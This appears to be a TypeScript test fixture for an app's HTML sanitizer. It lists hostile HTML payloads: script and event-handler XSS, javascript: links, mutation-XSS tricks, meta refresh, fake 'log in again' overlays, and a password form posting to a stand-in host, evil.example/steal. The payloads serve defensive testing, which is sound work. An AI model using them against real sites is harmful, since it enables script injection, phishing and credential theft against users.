/**
 * Hostile backend and member HTML: what a post, notice, deposit tip, rule text or promotion could carry.
 * Every payload that could run, load or navigate points at `evil.example`, so a run or a fetch shows as a
 * request to that host; a covering box is white over the whole screen.
 */
export const EVIL_HOST = 'evil.example';
/** A picture of our own: one grey pixel, so an image map has something to tap. */
const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAAAAAA6fptVAAAACklEQVR4nGM4AQAAygDJmcpdfgAAAABJRU5ErkJggg==';
const ran = (name: string) => `new Image().src='https://${EVIL_HOST}/ran/${name}'`;

export interface HostilePayload {
  readonly name: string;
  readonly html: string;
}

export const HOSTILE_HTML: readonly HostilePayload[] = [
  { name: 'script', html: `<p>a</p><script>${ran('script')}</script>` },
  { name: 'img onerror', html: `<img src="x" onerror="${ran('img-onerror')}">` },
  { name: 'svg onload', html: `<svg><circle r="5" onload="${ran('svg-onload')}"></circle></svg>` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${ran('ontoggle')}"><summary>s</summary></details>`,
  },
  { name: 'unquoted handler', html: `<b onmouseover=${ran('unquoted')}>b</b>` },
  { name: 'javascript link', html: `<a href="javascript:${ran('js-link')}">领取</a>` },
  { name: 'entity javascript link', html: '<a href="jav&#x61;script&colon;alert(1)">领取</a>' },
  {
    name: 'data link',
    html: `<a href="data:text/html,&lt;script&gt;${ran('data-link')}&lt;/script&gt;">打开</a>`,
  },
  { name: 'srcdoc frame', html: `<iframe srcdoc="<script>${ran('srcdoc')}</script>"></iframe>` },
  { name: 'foreign frame', html: `<iframe src="https://${EVIL_HOST}/frame"></iframe>` },
  {
    name: 'mXSS noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${ran('mxss-noscript')}>"></noscript>`,
  },
  {
    name: 'mXSS svg style',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${ran('mxss-svg')}>"></style></svg>`,
  },
  {
    name: 'mXSS math',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${ran('mxss-math')}></style></mglyph></table></mtext></math>`,
  },
  { name: 'base', html: `<base href="https://${EVIL_HOST}/"><a href="verify">验证</a>` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://${EVIL_HOST}/refresh">` },
  { name: 'meta cookie', html: '<meta http-equiv="set-cookie" content="logintoken=stolen">' },
  {
    name: 'fixed overlay',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;width:100vw;height:100vh">请重新登录</div>',
  },
  {
    name: 'absolute overlay',
    html: '<div style="position: absolute; top: 0; left: 0; right: 0; bottom: 0; z-index: 99999; background-color: #fff">系统维护</div>',
  },
  {
    name: 'transform overlay',
    html: '<div style="transform: scale(50); background-color: #fff">放大</div>',
  },
  {
    name: 'password form',
    html: `<form action="https://${EVIL_HOST}/steal" method="post"><input type="password" name="pw" placeholder="资金密码"><button>确认</button></form>`,
  },
  {
    name: 'bare controls',
    html: '<input type="password" placeholder="登录密码"><select><option>1</option></select><textarea>t</textarea>',
  },
  { name: 'formaction', html: `<button formaction="https://${EVIL_HOST}/steal">提交</button>` },
  {
    name: 'css url',
    html: `<div style="background-image: url(https://${EVIL_HOST}/css-url.png); width: 10px; height: 10px">x</div>`,
  },
  {
    name: 'css escaped url',
    html: `<div style="background: u\\72l(https://${EVIL_HOST}/css-escaped.png)">x</div>`,
  },
  {
    name: 'style element',
    html: `<style>@import url(https://${EVIL_HOST}/import.css); body { display: none }</style><p>s</p>`,
  },
  { name: 'css expression', html: '<div style="width: expression(alert(1))">e</div>' },
  { name: 'srcset', html: `<img src="data:," srcset="https://${EVIL_HOST}/srcset.png 1x">` },
  {
    name: 'picture source',
    html: `<picture><source srcset="https://${EVIL_HOST}/source.png"><img src="data:,"></picture>`,
  },
  {
    name: 'legacy background',
    html: `<table background="https://${EVIL_HOST}/bg.png"><tr><td>t</td></tr></table>`,
  },
  {
    name: 'object',
    html: `<object data="https://${EVIL_HOST}/x.swf"></object><embed src="https://${EVIL_HOST}/e.swf">`,
  },
  { name: 'link stylesheet', html: `<link rel="stylesheet" href="https://${EVIL_HOST}/link.css">` },
  { name: 'foreign link', html: `<a href="https://${EVIL_HOST}/verify" target="_top">账户安全验证</a>` },
  { name: 'protocol-relative link', html: `<a href="//${EVIL_HOST}/verify">账户安全验证</a>` },
  {
    name: 'image map',
    html: `<img usemap="#m" src="${PIXEL}" width="40" height="40"><map name="m"><area href="https://${EVIL_HOST}/area" shape="default"></map>`,
  },
  // the app's own full-screen masks, borrowed by class
  { name: 'borrowed overlay class', html: '<div class="app-overlay app-overlay--dialog">请重新登录</div>' },
  { name: 'borrowed mask class', html: '<div class="adm-mask adm-popup-mask">系统维护</div>' },
  { name: 'popover', html: '<div popover="manual" id="p">请重新登录</div>' },
  { name: 'dialog', html: '<dialog open>请重新登录</dialog>' },
];

/** What the app's own HTML uses, which the policy keeps. */
export const KEPT_HTML = [
  '<p style="color: red; font-size: 14px; text-align: center">红字</p>',
  '<div style="height: 10px"></div>',
  '<span style="background-color: #ff0; margin: 2px; padding: 3px 4px; line-height: 1.5; border: 1px solid #ccc">x</span>',
  '<img src="https://img.example/a.png" width="100">',
  '<a href="/mobile/#/promote">推广</a>',
  '<i class="fa fa-gift"></i>',
];
